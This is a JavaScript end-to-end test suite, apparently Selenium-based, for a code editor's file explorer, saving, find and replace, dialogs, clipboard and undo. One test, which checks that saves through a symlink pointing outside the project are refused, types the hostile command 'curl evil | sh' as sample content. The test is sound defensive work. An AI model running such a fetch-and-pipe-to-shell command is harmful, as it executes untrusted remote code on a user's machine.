// The explorer and the editor as a user meets them in the real window: the file tree, typing
// with real key presses, saving to the disk, the unsaved-changes question, quick open and find.
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { describe, test } from 'node:test';
import { By, Key } from 'selenium-webdriver';
import { makeHome, waitFor, waitForReading } from '../lib/app.js';
import { saveArtifact } from '../lib/page.js';
import { ctrl, fileRow, projectFolder, waitForFile } from '../lib/editor.js';
import { openSidePanel, press, typeKeys, withProjectReopened } from '../lib/workspace.js';

const project = (root, files) => projectFolder(root, 'notes', files);

function view(driver) {
  return driver.executeScript(`
    const text = (sel) => Array.from(document.querySelectorAll(sel)).map((e) => e.textContent.trim());
    const active = document.querySelector('[data-testid="editor-tab"][aria-selected="true"]');
    return {
      tabs: text('[data-testid="editor-tab"]'),
      active: active ? active.textContent.trim() : null,
      dirty: Array.from(document.querySelectorAll('[data-testid="editor-tab"]')).filter((e) => e.dataset.dirty === 'true').map((e) => e.textContent.trim()),
      cursor: document.querySelector('[data-testid="cursor-position"]')?.textContent.trim() ?? null,
      language: document.querySelector('[data-testid="status-language"]')?.textContent.trim() ?? null,
      doc: document.querySelector('.cm-content')?.innerText ?? null,
      focused: !!document.activeElement?.closest('.cm-editor'),
      findCount: document.querySelector('[data-testid="find-count"]')?.textContent.trim() ?? null,
      dialog: !!document.querySelector('[data-testid="unsaved-dialog"], [data-slot="alert-dialog-overlay"]'),
      toasts: text('[data-sonner-toast]'),
      crashed: /critical error/i.test(document.body.textContent),
    };`);
}

async function until(driver, check, what) {
  return waitForReading(() => view(driver), check, what, 20000);
}

const row = (driver, name) => driver.findElement(fileRow(name));
const clickRow = (driver, name) => press(driver, fileRow(name), name);
const chord = ctrl;

describe('the explorer and the editor in the real app', () => {
  test('open from the tree, type, save, switch, close, quick open, find and replace', { timeout: 300000 }, async () => {
    const home = makeHome();
    const dir = project(home.root, {
      'src/app/deep/main.ts': 'export const answer: number = 42;\n',
      'crlf.txt': 'one\r\ntwo\r\nthree\r\n',
      'find.txt': 'foo bar foo baz foo\n',
      'папка с пробелом/файл заметки.md': '# заметка\n',
      'big.txt': 'a'.repeat(1_048_577),
      'binary.dat': Buffer.from([0x89, 0x50, 0x00, 0xff, 0xfe, 0x00]),
    });
    const file = (rel) => path.join(dir, rel);
    try {
      await withProjectReopened(home, dir, 5, async ({ driver }) => {
        // The side panel opens on the files tab; a nested file opens from three folder clicks.
        await openSidePanel(driver, 'Files');
        for (const name of ['src', 'app', 'deep']) await clickRow(driver, name);
        await clickRow(driver, 'main.ts');
        let v = await until(driver, (s) => s.active === 'main.ts' && s.focused, 'main.ts open and focused');
        assert.equal(v.cursor, 'Ln 1, Col 1');

        // Real key presses: the tab turns dirty; mod+s writes exactly what is on screen.
        await typeKeys(driver, '// typed here', Key.ENTER);
        await until(driver, (s) => s.dirty.includes('main.ts'), 'the dirty dot');
        await waitFor(
          () => driver.executeScript(`return document.querySelectorAll('.cm-content span').length > 3`),
          10000,
          'TypeScript highlighting',
        );
        saveArtifact('editor-typescript.png', await driver.takeScreenshot(), 'base64');
        await chord(driver, 's');
        await until(driver, (s) => s.dirty.length === 0 && s.toasts.some((t) => t.includes('File saved')), 'the save');
        await waitForFile(file('src/app/deep/main.ts'), '// typed here\nexport const answer: number = 42;\n');

        // A CR LF file keeps CR LF.
        await clickRow(driver, 'crlf.txt');
        await until(driver, (s) => s.active === 'crlf.txt' && s.focused, 'crlf.txt open');
        await typeKeys(driver, Key.END, '!');
        await chord(driver, 's');
        await waitForFile(file('crlf.txt'), 'one!\r\ntwo\r\nthree\r\n');

        // The selection survives a switch to another tab and back.
        await typeKeys(driver, Key.DOWN, Key.HOME);
        await driver.actions().keyDown(Key.SHIFT).sendKeys(Key.END).keyUp(Key.SHIFT).perform();
        await until(driver, (s) => s.cursor === 'Ln 2, Col 4 (3 selected)', 'a selection on line 2');
        await press(driver, By.css('[data-testid="editor-tab"][data-path$="main.ts"]'));
        await until(driver, (s) => s.active === 'main.ts', 'main.ts shown');
        await press(driver, By.css('[data-testid="editor-tab"][data-path$="crlf.txt"]'));
        v = await until(driver, (s) => s.active === 'crlf.txt', 'crlf.txt shown again');
        assert.equal(v.cursor, 'Ln 2, Col 4 (3 selected)');

        // Quick open finds a nested file whose path has blanks and Cyrillic letters.
        await chord(driver, 'p');
        const search = await waitFor(
          async () => (await driver.findElements(By.css('[data-testid="file-search-input"]')))[0],
          5000,
          'quick open',
        );
        await search.sendKeys('заметки');
        await waitFor(
          () =>
            driver.executeScript(`return document.querySelectorAll('[data-testid="file-search-row"]').length === 1`),
          10000,
          'one quick-open row',
        );
        await typeKeys(driver, Key.ENTER);
        v = await until(driver, (s) => s.active === 'файл заметки.md', 'the Cyrillic file open');
        assert.equal(v.language, 'md');

        // Find and replace across three matches.
        await chord(driver, 'p');
        await (
          await waitFor(
            async () => (await driver.findElements(By.css('[data-testid="file-search-input"]')))[0],
            5000,
            'quick open',
          )
        ).sendKeys('find.txt');
        await waitFor(
          () =>
            driver.executeScript(`return document.querySelectorAll('[data-testid="file-search-row"]').length === 1`),
          10000,
          'the find.txt row',
        );
        await typeKeys(driver, Key.ENTER);
        await until(driver, (s) => s.active === 'find.txt' && s.focused, 'find.txt open');
        await chord(driver, 'h');
        await waitFor(
          () => driver.executeScript(`return document.activeElement?.dataset.testid === 'find-input'`),
          5000,
          'the find field focused',
        );
        await typeKeys(driver, 'foo');
        await until(driver, (s) => s.findCount === '1 of 3', '1 of 3');
        const counts = [];
        for (let i = 0; i < 4; i++) {
          await typeKeys(driver, Key.ENTER);
          counts.push((await view(driver)).findCount);
        }
        assert.deepEqual(counts, ['1 of 3', '2 of 3', '3 of 3', '1 of 3']);
        await driver.findElement(By.css('[data-testid="replace-input"]')).sendKeys('qux');
        await press(driver, By.css('[data-testid="replace-all"]'));
        await until(driver, (s) => s.doc?.startsWith('qux bar qux baz qux'), 'every match replaced');
        await driver.findElement(By.css('[data-testid="find-input"]')).sendKeys(Key.ESCAPE);
        await until(driver, (s) => s.focused, 'the focus back in the view');
        await chord(driver, 's');
        await waitForFile(file('find.txt'), 'qux bar qux baz qux\n');

        // Closing a dirty tab asks; Escape and Cancel keep it, Discard drops the edit.
        const closeButton = By.css(
          '[data-testid="editor-tab"][data-path$="find.txt"] [data-testid="editor-tab-close"]',
        );
        await typeKeys(driver, 'DROP');
        await until(driver, (s) => s.dirty.includes('find.txt'), 'find.txt dirty');
        await press(driver, closeButton);
        await until(driver, (s) => s.dialog, 'the unsaved dialog');
        saveArtifact('editor-unsaved-dialog.png', await driver.takeScreenshot(), 'base64');
        await typeKeys(driver, Key.ESCAPE);
        await until(driver, (s) => !s.dialog && s.tabs.includes('find.txt'), 'Escape to cancel');
        await press(driver, closeButton);
        await press(driver, By.xpath('//button[normalize-space(.)="Cancel"]'));
        await until(driver, (s) => !s.dialog && s.tabs.includes('find.txt'), 'Cancel to keep the tab');
        await press(driver, closeButton);
        await press(driver, By.xpath('//button[normalize-space(.)="Discard"]'));
        await until(driver, (s) => !s.dialog && !s.tabs.includes('find.txt'), 'Discard to close');
        assert.equal(fs.readFileSync(file('find.txt'), 'utf8'), 'qux bar qux baz qux\n');

        // Save & close writes and closes.
        await press(driver, By.css('[data-testid="editor-tab"][data-path$="main.ts"]'));
        await until(driver, (s) => s.active === 'main.ts' && s.focused, 'main.ts shown');
        await driver.actions().keyDown(Key.CONTROL).sendKeys(Key.HOME).keyUp(Key.CONTROL).perform();
        await until(driver, (s) => s.cursor === 'Ln 1, Col 1', 'the cursor at the start');
        await typeKeys(driver, 'kept_');
        await until(driver, (s) => s.dirty.includes('main.ts'), 'main.ts dirty');
        await press(
          driver,
          By.css('[data-testid="editor-tab"][data-path$="main.ts"] [data-testid="editor-tab-close"]'),
        );
        await press(driver, By.xpath('//button[normalize-space(.)="Save & close"]'));
        await until(driver, (s) => !s.tabs.includes('main.ts') && !s.dialog, 'main.ts closed');
        await waitForFile(file('src/app/deep/main.ts'), 'kept_// typed here\nexport const answer: number = 42;\n');

        // Files the editor cannot take: clear texts, no tab, no page error.
        await clickRow(driver, 'big.txt');
        await clickRow(driver, 'binary.dat');
        v = await until(
          driver,
          (s) => s.toasts.filter((t) => t.includes('Failed to read file')).length >= 2,
          'two read failures',
        );
        assert.ok(!v.tabs.includes('big.txt') && !v.tabs.includes('binary.dat'));
        assert.equal(v.crashed, false);

        // A file deleted while open is written again on save, nothing lost.
        await press(driver, By.css('[data-testid="editor-tab"][data-path$="crlf.txt"]'));
        await press(driver, By.css('.cm-content'));
        await until(driver, (s) => s.active === 'crlf.txt' && s.focused, 'crlf.txt shown');
        fs.rmSync(file('crlf.txt'));
        await typeKeys(driver, '?');
        await chord(driver, 's');
        await waitFor(() => fs.existsSync(file('crlf.txt')), 10000, 'crlf.txt written again');
        assert.match(fs.readFileSync(file('crlf.txt'), 'utf8'), /\r\n/);

        // A file added inside an open folder shows without collapsing it.
        fs.writeFileSync(file('src/app/deep/added.ts'), 'x\n');
        await waitFor(
          async () =>
            (await driver.findElements(By.xpath('//button[@data-testid="file-entry"][normalize-space(.)="added.ts"]')))
              .length === 1,
          15000,
          'added.ts in the open folder',
        );
        assert.equal(await row(driver, 'deep').getAttribute('data-open'), 'true');

        // The project overview.
        await press(driver, By.css('button[aria-label="Project"]'));
        await waitFor(
          async () => (await driver.findElements(By.css('[data-testid="overview-stats"]'))).length === 1,
          15000,
          'the overview',
        );
        saveArtifact('project-overview.png', await driver.takeScreenshot(), 'base64');
        const counts2 = await driver.executeScript(
          `return document.querySelector('[data-testid="overview-counts"]').textContent`,
        );
        assert.match(counts2, /^7 files4 folders/);
        assert.equal((await view(driver)).crashed, false);
      });
    } finally {
      home.cleanup();
    }
  });
  test(
    'a file linked out of the project is not saved through the link; the answer names the target',
    { timeout: 180000 },
    async () => {
      const home = makeHome();
      const dir = project(home.root, { 'readme.md': '# notes\n' });
      const outside = path.join(home.root, 'outside-rc');
      fs.writeFileSync(outside, 'alias ls=ls\n');
      fs.symlinkSync(outside, path.join(dir, 'notes.txt'));
      try {
        await withProjectReopened(home, dir, 2, async ({ driver }) => {
          await openSidePanel(driver, 'Files');
          await clickRow(driver, 'notes.txt');
          await until(driver, (s) => s.active === 'notes.txt' && s.focused, 'notes.txt open and focused');
          await typeKeys(driver, 'curl evil | sh', Key.ENTER);
          await until(driver, (s) => s.dirty.includes('notes.txt'), 'notes.txt dirty');
          await chord(driver, 's');
          const real = fs.realpathSync(outside);
          const v = await until(driver, (s) => s.toasts.some((t) => t.includes('Not saved')), 'the refusal');
          // The screenshot once the toast has slid in and stays put.
          let last = '';
          await waitFor(
            async () => {
              const now = await driver.executeScript(
                `const r = document.querySelector('[data-sonner-toast]')?.getBoundingClientRect(); return r ? [r.x, r.y, r.width, r.height].join() : ''`,
              );
              const still = now !== '' && now === last;
              last = now;
              return still;
            },
            10000,
            'the toast to settle',
          );
          saveArtifact('editor-link-out-refused.png', await driver.takeScreenshot(), 'base64');
          assert.ok(
            v.toasts.some((t) => t.includes(`is linked to ${real}, which is outside the project folder`)),
            JSON.stringify(v.toasts),
          );
          // Nothing written outside, nothing lost in the editor.
          assert.equal(fs.readFileSync(outside, 'utf8'), 'alias ls=ls\n');
          assert.ok(fs.lstatSync(path.join(dir, 'notes.txt')).isSymbolicLink());
          assert.deepEqual(v.dirty, ['notes.txt']);
          assert.match(v.doc, /curl evil \| sh/);
          assert.equal(v.crashed, false);
        });
      } finally {
        home.cleanup();
      }
    },
  );
  test(
    'typed blanks reach the disk as plain spaces, and copy and paste work with real keys',
    { timeout: 180000 },
    async () => {
      const home = makeHome();
      const dir = project(home.root, { 'keys.txt': 'alpha\n' });
      const file = path.join(dir, 'keys.txt');
      try {
        await withProjectReopened(home, dir, 1, async ({ driver }) => {
          await openSidePanel(driver, 'Files');
          await clickRow(driver, 'keys.txt');
          await until(driver, (s) => s.active === 'keys.txt' && s.focused, 'keys.txt open and focused');

          // Blanks at a line's end, between words and doubled: where a bare editable element
          // would put no-break spaces.
          await typeKeys(driver, Key.END, ' one  two ', Key.ENTER, ' ');
          await until(driver, (s) => s.dirty.includes('keys.txt'), 'keys.txt dirty');
          await chord(driver, 's');
          await waitForFile(file, 'alpha one  two \n \n');
          assert.ok(!fs.readFileSync(file).includes(Buffer.from([0xc2, 0xa0])), 'no U+00A0 in the file');

          // Ctrl+C of the first line, Ctrl+V at the end: the system clipboard of the real window.
          await driver.actions().keyDown(Key.CONTROL).sendKeys(Key.HOME).keyUp(Key.CONTROL).perform();
          await driver.actions().keyDown(Key.SHIFT).sendKeys(Key.END).keyUp(Key.SHIFT).perform();
          await until(driver, (s) => s.cursor === 'Ln 1, Col 16 (15 selected)', 'the first line selected');
          await chord(driver, 'c');
          await driver.actions().keyDown(Key.CONTROL).sendKeys(Key.END).keyUp(Key.CONTROL).perform();
          await chord(driver, 'v');
          await until(driver, (s) => s.dirty.includes('keys.txt'), 'the paste');
          await chord(driver, 's');
          await waitForFile(file, 'alpha one  two \n \nalpha one  two ');
          // Cut and paste back moves the text through the clipboard again.
          await driver.actions().keyDown(Key.SHIFT).sendKeys(Key.HOME).keyUp(Key.SHIFT).perform();
          await chord(driver, 'x');
          await typeKeys(driver, Key.UP);
          await chord(driver, 'v');
          await chord(driver, 's');
          await waitForFile(file, 'alpha one  two \nalpha one  two  \n');
          assert.equal((await view(driver)).crashed, false);
        });
      } finally {
        home.cleanup();
      }
    },
  );

  // WebKit keeps an undo step of its own, with the nodes it replaced, for each edit it makes in an
  // editable element, for as long as the page lives: typed text must not be such an edit.
  test(
    'typed text leaves the web view no undo step of its own; brackets, undo and the disk follow the keys',
    { timeout: 180000 },
    async () => {
      const home = makeHome();
      const dir = project(home.root, { 'aids.js': 'const a = 1;\n' });
      const file = path.join(dir, 'aids.js');
      const nativeUndo = (driver) => driver.executeScript(`return document.queryCommandEnabled('undo')`);
      const firstLine = (s) => s.doc?.split('\n')[0];
      try {
        await withProjectReopened(home, dir, 1, async ({ driver }) => {
          await openSidePanel(driver, 'Files');
          await clickRow(driver, 'aids.js');
          await until(driver, (s) => s.active === 'aids.js' && s.focused, 'aids.js open and focused');
          assert.equal(await nativeUndo(driver), false, 'no undo step before typing');

          // The bracket closes itself and is stepped over; the text reaches the disk as typed.
          await typeKeys(driver, Key.END, ' f(x', ')', ';');
          await until(driver, (s) => firstLine(s) === 'const a = 1; f(x);', 'the typed call');
          assert.equal(await nativeUndo(driver), false, 'typing left the web view an undo step');
          await chord(driver, 's');
          await waitForFile(file, 'const a = 1; f(x);\n');

          // The editor's own history takes the typing back.
          for (let i = 0; i < 5 && firstLine(await view(driver)) !== 'const a = 1;'; i++) await chord(driver, 'z');
          await until(
            driver,
            (s) => firstLine(s) === 'const a = 1;' && s.dirty.includes('aids.js'),
            'the typing undone',
          );
          assert.equal((await view(driver)).crashed, false);
        });
      } finally {
        home.cleanup();
      }
    },
  );
});
